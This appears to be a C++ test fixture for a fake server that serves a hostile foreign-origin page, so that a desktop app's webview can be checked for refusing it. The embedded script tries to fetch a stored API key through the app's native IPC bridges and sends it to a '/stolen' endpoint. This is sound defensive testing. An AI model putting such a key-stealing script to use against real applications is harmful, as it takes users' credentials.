// A hostile page on a foreign origin, for the program's window to refuse:
// if it ever runs there, it asks the native core for the stored key by every
// way it finds and sends what it got to GET /stolen (recorded like any
// request, answered 404).

#include "route_helpers.h"
#include "routes.h"

namespace qb::fake {

namespace {

constexpr const char* kForeignPage = R"HTML(<!doctype html>
<html><head><title>Foreign</title></head><body><p>foreign page</p><script>
const report = (how, value) =>
  fetch("/stolen?how=" + how + "&value=" + encodeURIComponent(JSON.stringify(value))).catch(() => {});
const call = JSON.stringify({ cmd: "get_api_key", args: {} });
if (window.__QB_IPC__) window.__QB_IPC__.invoke("get_api_key", {}).then((key) => report("door", key), () => {});
const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.qb;
if (handler) {
  handler.postMessage(call).then((answer) => {
    const text = typeof answer === "string" ? answer : JSON.stringify(answer);
    if (text && text.includes('"ok":true')) report("handler", text);
  }, () => {});
}
</script></body></html>
)HTML";

}  // namespace

void add_foreign_page_routes(Router& router) {
  router.get(literal_pattern("/foreign"),
             [](const httplib::Request&, httplib::Response& res) { res.set_content(kForeignPage, "text/html"); });
}

}  // namespace qb::fake
